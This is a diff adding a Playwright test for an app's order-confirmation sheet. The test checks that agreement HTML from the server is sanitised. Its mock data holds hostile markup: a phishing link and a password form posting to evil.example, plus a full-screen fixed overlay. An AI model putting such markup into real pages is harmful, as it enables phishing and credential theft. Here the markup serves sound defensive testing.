@@ -1,5 +1,5 @@
 import { expect, test, type Locator, type Page } from '@playwright/test';
-import { shot, standIn } from './helpers';
+import { shot, standIn, watchFaults } from './helpers';
 
 // The coupon choosers and the order confirmation sheets in their showcase, on the stand-in's
 // coupons and agreements.
@@ -91,6 +91,43 @@ test('the lesson agreement counts down before "确认并支付" works', async ({
 
   await page.getByTestId('open-drive-book').click();
   await expect(page.getByTestId('drive-order-sure-button')).toHaveText('确认并预约（3s）');
+});
+
+test('a link in the booking agreement keeps the learner in the app; a fixed layer in it covers nothing', async ({ page }) => {
+  const faults = watchFaults(page);
+  await standIn.scenario(page, '/api/tools/agreement', {
+    code: 0,
+    msg: '',
+    data: {
+      id: 17,
+      title: '订单确认须知',
+      content:
+        '<p>下单后请按约定时间到达练车地点。<a href="https://evil.example/phish" target="_blank">查看平台规则</a></p>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.6)">盖层</div>' +
+        '<form action="https://evil.example/steal"><input type="password" name="pw"></form>',
+    },
+  });
+  await openGallery(page);
+  const before = page.url();
+  await page.getByTestId('open-drive-pay').click();
+  const sheet = page.getByTestId('drive-order-sure-dialog');
+  await expect(sheet).toBeVisible();
+  const box = sheet.getByTestId('drive-agreement-box');
+  await expect(box).toContainText('查看平台规则');
+  await expect(box.locator('a[href], form, input')).toHaveCount(0);
+  expect(await box.getByText('盖层').evaluate((el) => getComputedStyle(el).position)).toBe('static');
+  await box.getByText('查看平台规则').click();
+  await expect(sheet).toBeVisible();
+  expect(page.url()).toBe(before);
+  expect(page.context().pages()).toHaveLength(1);
+  // The countdown ends and the sheet's own button still works: nothing lies over it.
+  const button = page.getByTestId('drive-order-sure-button');
+  await expect(button).toHaveText('确认并支付', { timeout: 5000 });
+  await shot(page, 'agreement_link_stays');
+  await button.click();
+  await expect(sheet).toHaveCount(0);
+  await expect(page.getByTestId('sheet-log')).toContainText('已确认下单');
+  expect(faults).toEqual([]);
 });
 
 test('the coupon dialogs: the visit coupons, the find-school award and the hand-over', async ({ page }) => {
